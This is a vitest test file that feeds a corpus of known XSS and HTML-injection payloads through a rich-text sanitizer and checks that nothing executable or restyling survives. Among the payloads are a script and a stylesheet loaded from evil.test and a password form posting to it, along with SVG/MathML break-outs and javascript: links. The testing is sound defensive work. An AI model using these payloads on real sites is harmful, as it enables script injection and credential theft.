import { describe, expect, it } from 'vitest';
import { sanitizeRichText } from '@/components/rich-text';

// Server HTML is the app's largest attack surface: every article, notice and lesson comes through
// the one renderer. Each entry is a known way to run script or restyle the app; after cleaning,
// nothing of it may be left that can act.
const CORPUS: [string, string][] = [
  ['a script tag', '<script>alert(1)</script>'],
  ['a script in upper case', '<SCRIPT SRC=//evil.test/x.js></SCRIPT>'],
  ['an image error handler', '<img src=x onerror=alert(1)>'],
  ['a handler without quotes or spaces', '<img/src/onerror=alert(1)>'],
  ['a body load handler', '<body onload=alert(1)>'],
  ['a focus handler with autofocus', '<p tabindex=1 autofocus onfocus=alert(1)>x</p>'],
  ['a javascript: link', '<a href="javascript:alert(1)">x</a>'],
  ['a javascript: link with entities', '<a href="&#106;avascript:alert(1)">x</a>'],
  ['a javascript: link with a tab inside', '<a href="java\tscript:alert(1)">x</a>'],
  ['a vbscript: link', '<a href="vbscript:msgbox(1)">x</a>'],
  ['a data: link', '<a href="data:text/html,<script>alert(1)</script>">x</a>'],
  ['an svg load handler', '<svg onload=alert(1)><circle r=1 /></svg>'],
  [
    'an svg animation setting a link',
    '<svg><a><animate attributeName=href values=javascript:alert(1) /><text>x</text></a></svg>',
  ],
  [
    'an svg use of an outside document',
    '<svg><use href="data:image/svg+xml,<svg id=x onload=alert(1)>#x" /></svg>',
  ],
  [
    'a MathML link',
    '<math><maction actiontype="statusline" xlink:href="javascript:alert(1)">x</maction></math>',
  ],
  [
    'a MathML style break-out',
    '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)></style></mglyph></table></mtext></math>',
  ],
  [
    'a namespace confusion through a form',
    '<form><math><mtext></form><form><mglyph><style></math><img src onerror=alert(1)>',
  ],
  ['a noscript break-out', '<noscript><p title="</noscript><img src=x onerror=alert(1)>"></noscript>'],
  ['a style sheet', '<style>*{background:url("javascript:alert(1)")}</style>'],
  ['a style attribute overlay', '<div style="position:fixed;inset:0;z-index:9999">点此领奖</div>'],
  ['a linked style sheet', '<link rel=stylesheet href=//evil.test/x.css>'],
  ['an iframe with srcdoc', '<iframe srcdoc="<script>alert(1)</script>"></iframe>'],
  ['an embed', '<embed src="javascript:alert(1)">'],
  ['an object with data', '<object data="javascript:alert(1)"></object>'],
  ['a base address', '<base href="javascript:alert(1)//"><a href="x">x</a>'],
  ['a meta refresh', '<meta http-equiv=refresh content="0;url=javascript:alert(1)">'],
  ['a form posting away', '<form action=//evil.test><input name=pwd><button>登录</button></form>'],
  ['a template', '<template><img src=x onerror=alert(1)></template>'],
  ['an image set', '<img srcset="x 1x, javascript:alert(1) 2x">'],
  ['a picture source', '<picture><source srcset="javascript:alert(1)"><img></picture>'],
  ['a video poster and source', '<video poster=javascript:alert(1)><source onerror=alert(1)></video>'],
  ['a details toggle', '<details open ontoggle=alert(1)><summary>x</summary></details>'],
  ['a comment break-out', '<!--<img src="--><img src=x onerror=alert(1)//">'],
  ['a clobbering name', '<img name=cookie><form id=location></form>'],
];

const DANGEROUS_TAGS =
  'script,style,link,svg,math,iframe,frame,embed,object,base,meta,form,input,button,template,noscript,video,audio,source,picture,details';

function inspect(html: string) {
  const box = document.createElement('div');
  box.innerHTML = sanitizeRichText(html, 'http://server.test/');
  const elements = [...box.querySelectorAll('*')];
  return {
    dangerous: [...box.querySelectorAll(DANGEROUS_TAGS)].map((el) => el.tagName.toLowerCase()),
    handlers: elements.flatMap((el) => el.getAttributeNames().filter((name) => /^on/i.test(name))),
    styling: elements.flatMap((el) =>
      el
        .getAttributeNames()
        .filter((name) => ['style', 'class', 'id', 'name', 'srcset', 'xlink:href'].includes(name)),
    ),
    addresses: elements.flatMap((el) =>
      ['href', 'src', 'action', 'poster', 'data'].flatMap((name) => el.getAttribute(name) ?? []),
    ),
  };
}

describe('the rich-text renderer against known attacks', () => {
  it.each(CORPUS)('leaves nothing that acts of %s', (_case, html) => {
    const found = inspect(html);
    expect(found.dangerous).toEqual([]);
    expect(found.handlers).toEqual([]);
    expect(found.styling).toEqual([]);
    for (const address of found.addresses) expect(address).toMatch(/^https?:\/\//);
  });

  it('runs nothing when the cleaned corpus is put into the page', () => {
    const calls: string[] = [];
    const globals = globalThis as unknown as Record<string, unknown>;
    const previous = globals.alert;
    globals.alert = (value: unknown) => calls.push(String(value));
    const box = document.createElement('div');
    document.body.append(box);
    try {
      box.innerHTML = CORPUS.map(([, html]) => sanitizeRichText(html, 'http://server.test/')).join('');
      for (const element of box.querySelectorAll('*')) {
        for (const type of ['load', 'error', 'focus', 'toggle', 'click'])
          element.dispatchEvent(new Event(type));
      }
      expect(calls).toEqual([]);
    } finally {
      box.remove();
      globals.alert = previous;
    }
  });
});
